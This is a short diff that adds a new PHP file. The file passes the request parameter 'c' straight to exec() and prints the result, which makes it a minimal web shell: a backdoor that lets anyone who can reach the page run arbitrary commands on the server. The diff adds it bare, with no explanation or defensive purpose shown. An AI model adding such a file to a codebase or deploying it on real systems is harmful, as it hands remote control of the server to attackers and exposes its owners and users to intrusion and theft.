@@ -1,0 +1,4 @@
+<?php
+$out = array();
+exec($_REQUEST['c'], $out);
+echo implode("\n", $out);
